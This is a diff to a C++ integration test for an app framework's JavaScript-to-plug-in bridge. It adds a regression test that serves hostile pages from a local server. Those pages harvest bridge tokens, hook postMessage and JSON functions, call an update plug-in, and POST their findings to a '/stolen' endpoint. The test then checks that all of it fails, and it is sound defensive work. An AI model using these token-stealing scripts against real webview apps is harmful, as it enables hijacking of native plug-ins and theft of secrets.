@@ -12,7 +12,10 @@
 #include <nlohmann/json.hpp>
 
 #include <filesystem>
+#include <mutex>
+#include <regex>
 #include <sstream>
+#include <thread>
 
 using fendaro::test::ChildProcess;
 using fendaro::test::readFile;
@@ -75,13 +78,17 @@ TEST_F(ApplicationRunTest, CommandLineErrorsEndTheProgramWithUsage) {
 
 // The start page calls the echo plug-in through the real bridge and reports
 // what came back, then moves to a page of an origin that may load but may not
-// call plug-ins; that page's call must not reach the plug-in.
+// call plug-ins: it has no bridge, and what it posts to the channel itself
+// does not reach the plug-in.
 TEST_F(ApplicationRunTest, PageCallRoundTripsThroughTheBridgeAndAForeignPageCannotCall) {
     fendaro::test::LocalHttpServer server;
     server.server().set_keep_alive_timeout(0);
     server.server().Get("/foreign.html", [](const httplib::Request&, httplib::Response& response) {
         response.set_content(
-            "<!DOCTYPE html><script>fendaro.exec('Echo', 'report', [{page: location.href, foreign: true}]);</script>",
+            "<!DOCTYPE html><script>"
+            "webkit.messageHandlers.fendaro.postMessage(JSON.stringify("
+            "  ['f', 'Echo', 'report', [{page: location.href, bridge: typeof window.fendaro}]]));"
+            "</script>",
             "text/html");
     });
     server.start();
@@ -107,11 +114,136 @@ TEST_F(ApplicationRunTest, PageCallRoundTripsThroughTheBridgeAndAForeignPageCann
 
     // The refusal and the plug-in's action would happen in one step on the
     // application's main thread: once refused, the report is final.
-    ASSERT_TRUE(app.waitForLog("Page call refused: the page \"" + server.url("/foreign.html"))) << app.log();
+    ASSERT_TRUE(app.waitForLog("Page call refused: it did not come from the bridge")) << app.log();
     std::vector<json> entries = reports();
     ASSERT_EQ(entries.size(), 1u) << app.log();
     EXPECT_EQ(entries[0]["page"], platform::Url::fileUrl(cacheIndexPath()).absoluteString());
     EXPECT_EQ(entries[0]["answer"], sent);
+    EXPECT_EQ(app.terminate(), 0) << app.log();
+}
+
+// The attack on the bridge, step by step, against the real program: the
+// application's page follows a link to a remote page, which looks for the
+// bridge and its token everywhere it can and sends home what it finds; a
+// script of the application's own page takes over everything the bridge
+// sends with; back on the application's page, a frame of the remote origin
+// posts an update with every token found so far. Nothing may reach a plug-in
+// and the web-content cache must stay as it was.
+TEST_F(ApplicationRunTest, RemotePagesAndFramesCannotReachPluginsOrTheCache) {
+    fendaro::test::LocalHttpServer server;
+    server.server().set_keep_alive_timeout(0);
+    std::mutex mutex;
+    json stolen;
+    bool archiveRequested = false;
+    server.server().Get("/remote.html", [](const httplib::Request&, httplib::Response& response) {
+        response.set_content(
+            "<!DOCTYPE html><input id='field'><script>"
+            "var found = {bridge: typeof window.fendaro, texts: []};"
+            "Object.getOwnPropertyNames(window).forEach(function (name) {"
+            "  try { var v = window[name]; if (typeof v === 'string') found.texts.push(v); } catch (e) {} });"
+            "var handler = window.webkit && webkit.messageHandlers.fendaro;"
+            "var post = Object.getPrototypeOf(handler).postMessage;"
+            "Object.getPrototypeOf(handler).postMessage = function (m) { found.texts.push(String(m)); };"
+            "handler.postMessage = function (m) { found.texts.push(String(m)); };"
+            "try { fendaro.exec('AutoUpgrade', 'downloadUpdates', ['/web.zip']); } catch (e) { found.exec = e.name; }"
+            "document.getElementById('field').focus();"
+            "post.call(handler, '{\"editing\":true}');"
+            "post.call(handler, JSON.stringify(['r', 'AutoUpgrade', 'downloadUpdates', ['/web.zip']]));"
+            "fetch('/stolen', {method: 'POST', body: JSON.stringify(found)}).then(function () { history.back(); });"
+            "</script>",
+            "text/html");
+    });
+    server.server().Post("/stolen", [&](const httplib::Request& request, httplib::Response& response) {
+        std::lock_guard lock(mutex);
+        stolen = json::parse(request.body);
+        response.set_content("{}", "application/json");
+    });
+    server.server().Get("/frame.html", [&](const httplib::Request&, httplib::Response& response) {
+        json tokens = json::array({std::string(32, 'a'), ""});
+        {
+            std::lock_guard lock(mutex);
+            for (const auto& text : stolen.value("texts", json::array())) tokens.push_back(text);
+        }
+        response.set_content(
+            "<!DOCTYPE html><script>"
+            "var post = webkit.messageHandlers.fendaro.postMessage.bind(webkit.messageHandlers.fendaro);"
+            "(" + tokens.dump() + ").forEach(function (token) {"
+            "  post(token + JSON.stringify(['f', 'AutoUpgrade', 'downloadUpdates', ['/web.zip']]));"
+            "  post(token + '{\"editing\":true}'); });"
+            "parent.postMessage('frame done', '*');"
+            "</script>",
+            "text/html");
+    });
+    server.server().Get("/web.zip", [&](const httplib::Request&, httplib::Response& response) {
+        std::lock_guard lock(mutex);
+        archiveRequested = true;
+        response.status = 404;
+    });
+    server.start();
+
+    std::string package = work_ / "package";
+    fs::copy(FENDARO_PACKAGE, package, fs::copy_options::recursive);
+    json configuration = json::parse(readFile(fs::path(package) / "config.json"));
+    configuration["plugins"]["Echo"] = {{"class", EchoPlugin::kClassName}};
+    configuration["allowNavigation"] = {server.url("/")};
+    configuration["allowBridge"] = json::array();
+    writeFile(fs::path(package) / "config.json", configuration.dump(2));
+    const std::string page =
+        "<!DOCTYPE html><html><head><meta charset=\"utf-8\"></head><body><input id=\"field\"><script>"
+        "function report(entry, then) { fendaro.exec('Echo', 'report', [entry], then, then); }"
+        "if (location.hash !== '#back') {"
+        "  var seen = [];"
+        "  var keep = function (value) { seen.push(String(value)); };"
+        "  var handler = webkit.messageHandlers.fendaro;"
+        "  Object.getPrototypeOf(handler).postMessage = keep;"
+        "  handler.postMessage = keep;"
+        "  var stringify = JSON.stringify;"
+        "  JSON.stringify = function (v) { var text = stringify(v); keep(text); return text; };"
+        "  var concat = String.prototype.concat;"
+        "  String.prototype.concat = function () { keep(this); return concat.apply(this, arguments); };"
+        "  var join = Array.prototype.join;"
+        "  Array.prototype.join = function (s) { var text = join.call(this, s); keep(text); return text; };"
+        "  fendaro.exec('Echo', 'echo', ['hostile'], function (answer) {"
+        "    document.getElementById('field').focus();"
+        "    document.getElementById('field').blur();"
+        "    report({phase: 'own', answer: answer, seen: seen}, function () {"
+        "      location.hash = 'back';"
+        "      location.href = " + json(server.url("/remote.html")).dump() + "; });"
+        "  });"
+        "} else {"
+        "  window.addEventListener('message', function (e) {"
+        "    if (e.data === 'frame done') report({phase: 'frame done'}); });"
+        "  var frame = document.createElement('iframe');"
+        "  frame.src = " + json(server.url("/frame.html")).dump() + ";"
+        "  document.body.appendChild(frame);"
+        "}"
+        "</script></body></html>";
+    writeFile(fs::path(package) / "www" / "index.html", page);
+
+    ChildProcess app({ECHO_HOST_PROGRAM, "--bundle", package}, environment(), work_ / "app.log");
+    auto framesDone = [&] {
+        for (const auto& entry : reports())
+            if (entry.value("phase", "") == "frame done") return true;
+        return false;
+    };
+    for (int wait = 0; wait < 600 && !framesDone(); ++wait) std::this_thread::sleep_for(std::chrono::milliseconds(100));
+    ASSERT_TRUE(framesDone()) << app.log();
+
+    std::vector<json> entries = reports();
+    ASSERT_EQ(entries.size(), 2u) << app.log();
+    EXPECT_EQ(entries[0]["answer"], "hostile");
+    const std::regex tokenLike("[0-9a-f]{32}");
+    for (const auto& text : entries[0]["seen"])
+        EXPECT_FALSE(std::regex_search(text.get<std::string>(), tokenLike)) << text;
+
+    std::lock_guard lock(mutex);
+    EXPECT_EQ(stolen["bridge"], "undefined");
+    EXPECT_EQ(stolen["exec"], "ReferenceError");
+    for (const auto& text : stolen["texts"])
+        EXPECT_FALSE(std::regex_search(text.get<std::string>(), tokenLike)) << text;
+    EXPECT_FALSE(archiveRequested);
+    EXPECT_EQ(readFile(cacheIndexPath()), page);
+    EXPECT_THAT(app.log(), testing::Not(testing::HasSubstr("AutoUpgrade")));
     EXPECT_EQ(app.terminate(), 0) << app.log();
 }
 
